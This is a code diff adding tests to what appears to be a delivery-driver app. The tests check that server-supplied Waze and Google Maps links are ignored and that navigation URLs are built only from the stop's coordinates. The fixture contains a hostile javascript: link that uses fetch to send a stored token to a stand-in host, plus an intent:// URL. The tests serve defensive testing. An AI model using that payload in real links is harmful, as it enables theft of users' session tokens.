@@ -156,3 +156,37 @@ describe('stop actions', () => {
     expect(screen.getByText('Collect RM 40.00')).toBeTruthy();
   });
 });
+
+describe('navigation links from the server', () => {
+  const hostile = {
+    waze_url: 'javascript:fetch("//evil.test/?t="+localStorage.token)',
+    maps_url: 'intent://evil#Intent;end',
+  };
+
+  test('a hostile link is never opened: the stop is driven to by its pin instead', async () => {
+    w = await driverScreens((b) => {
+      b.trips = [tripJson('A', 'started', [stopJson('S1', 1, hostile)])];
+    });
+    await openStop(w, 'S1');
+    await tap(w.t, 'stop-nav');
+    await tap(w.t, 'nav-waze');
+    await tap(w.t, 'stop-nav');
+    await tap(w.t, 'nav-gmaps');
+    expect(w.opened).toEqual([
+      'https://waze.com/ul?ll=3.15,101.69&navigate=yes',
+      'https://www.google.com/maps/dir/?api=1&destination=3.15,101.69',
+    ]);
+  });
+
+  test('hostile links and no pin: no navigation button at all', async () => {
+    w = await driverScreens((b) => {
+      b.trips = [
+        tripJson('A', 'started', [stopJson('S1', 1, { ...hostile, lat: null, lng: null })]),
+      ];
+    });
+    await openStop(w, 'S1');
+    expect(screen.getByTestId('stop-pill')).toBeTruthy();
+    expect(screen.queryByTestId('stop-nav')).toBeNull();
+    expect(w.opened).toEqual([]);
+  });
+});
